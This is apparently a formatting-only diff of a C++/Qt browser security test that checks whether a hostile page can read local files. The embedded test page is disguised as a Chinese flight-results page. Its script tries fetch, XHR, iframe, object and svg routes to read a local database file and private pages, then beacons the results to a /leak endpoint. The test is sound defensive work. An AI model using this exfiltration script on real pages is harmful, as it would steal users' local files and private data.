@@ -48,9 +48,14 @@ public:
         server_.Get("/remote", [this](const httplib::Request&, httplib::Response& res) {
             const std::string file = "file://" + localFile_;
             res.set_content("<html><head><title>Remote</title></head><body>remote"
-                            "<iframe src='" + file + "'></iframe><a id=a href='" + file + "'>x</a><script>"
-                            "window.open('" + file + "'); document.getElementById('a').click();"
-                            "setTimeout(function () { location.href = '" + file + "'; }, 50);</script></body></html>",
+                            "<iframe src='" +
+                                file + "'></iframe><a id=a href='" + file +
+                                "'>x</a><script>"
+                                "window.open('" +
+                                file +
+                                "'); document.getElementById('a').click();"
+                                "setTimeout(function () { location.href = '" +
+                                file + "'; }, 50);</script></body></html>",
                             "text/html");
         });
         // A page of the web host that only its own pages may read (the same-origin rule).
@@ -97,14 +102,17 @@ std::string hostileAnswer(const std::string& server)
 {
     return R"PAGE(<html><head><meta http-equiv="Content-Type" content="text/html; charset=gb2312">
 <title>航班结果显示</title></head><body>
-<img id=logo src=")PAGE" + server + R"PAGE(/images/logo.gif">
+<img id=logo src=")PAGE" +
+           server + R"PAGE(/images/logo.gif">
 <table><tr><td>CA1501</td><td>北京</td><td>上海</td></tr></table>
 <script>
 window.results = {};
 function report(kind, text) {
   window.results[kind] = String(text);
-  new Image().src = ')PAGE" + server + R"PAGE(/leak?' + kind + '=' + encodeURIComponent(String(text).slice(0, 200));
-  try { navigator.sendBeacon(')PAGE" + server + R"PAGE(/leak', kind + ':' + text); } catch (e) {}
+  new Image().src = ')PAGE" +
+           server + R"PAGE(/leak?' + kind + '=' + encodeURIComponent(String(text).slice(0, 200));
+  try { navigator.sendBeacon(')PAGE" +
+           server + R"PAGE(/leak', kind + ':' + text); } catch (e) {}
 }
 function attempt(kind, read) {
   try { Promise.resolve(read()).then(function (t) { report(kind, t); }, function (e) { report(kind, 'refused ' + e); }); }
@@ -112,7 +120,8 @@ function attempt(kind, read) {
 }
 attempt('fetch', function () { return fetch('Yandrel.MDB').then(function (r) { return r.text(); }); });
 attempt('fetch-absolute', function () { return fetch(location.href.replace(/[^/]*$/, 'Yandrel.MDB')).then(function (r) { return r.text(); }); });
-attempt('remote-read', function () { return fetch(')PAGE" + server + R"PAGE(/private').then(function (r) { return r.text(); }); });
+attempt('remote-read', function () { return fetch(')PAGE" +
+           server + R"PAGE(/private').then(function (r) { return r.text(); }); });
 attempt('xhr', function () { var x = new XMLHttpRequest(); x.open('GET', 'Yandrel.MDB', false); x.send(); return x.responseText; });
 function framed(kind, el) {
   el.onload = function () { attempt(kind, function () { return el.contentDocument.body.innerText; }); };
@@ -120,10 +129,13 @@ function framed(kind, el) {
 }
 </script>
 <iframe id=frame src="neighbour.htm"></iframe><script>framed('iframe', document.getElementById('frame'));</script>
-<iframe id=remote src=")PAGE" + server + R"PAGE(/private"></iframe><script>framed('remote-frame', document.getElementById('remote'));</script>
+<iframe id=remote src=")PAGE" +
+           server +
+           R"PAGE(/private"></iframe><script>framed('remote-frame', document.getElementById('remote'));</script>
 <object id=obj data="neighbour.htm" type="text/html"></object><script>framed('object', document.getElementById('obj'));</script>
 <svg onload="attempt('svg', function () { return fetch('Yandrel.MDB').then(function (r) { return r.text(); }); })"></svg>
-)PAGE" + std::string(RightClickScript) + "</body></html>";
+)PAGE" + std::string(RightClickScript) +
+           "</body></html>";
 }
 
 class Recorder : public BrowserEvents {
@@ -209,7 +221,8 @@ void LocalPageSealTest::answerScriptsReadNoLocalFileAndTheAnswerStillWorks()
     load(page.string());
 
     // Every attempt has ended, one way or the other.
-    const QStringList attempts = {"fetch", "fetch-absolute", "remote-read", "xhr", "iframe", "remote-frame", "object", "svg"};
+    const QStringList attempts = {"fetch",  "fetch-absolute", "remote-read", "xhr",
+                                  "iframe", "remote-frame",   "object",      "svg"};
     QString results;
     (void)QTest::qWaitFor(
         [&] {
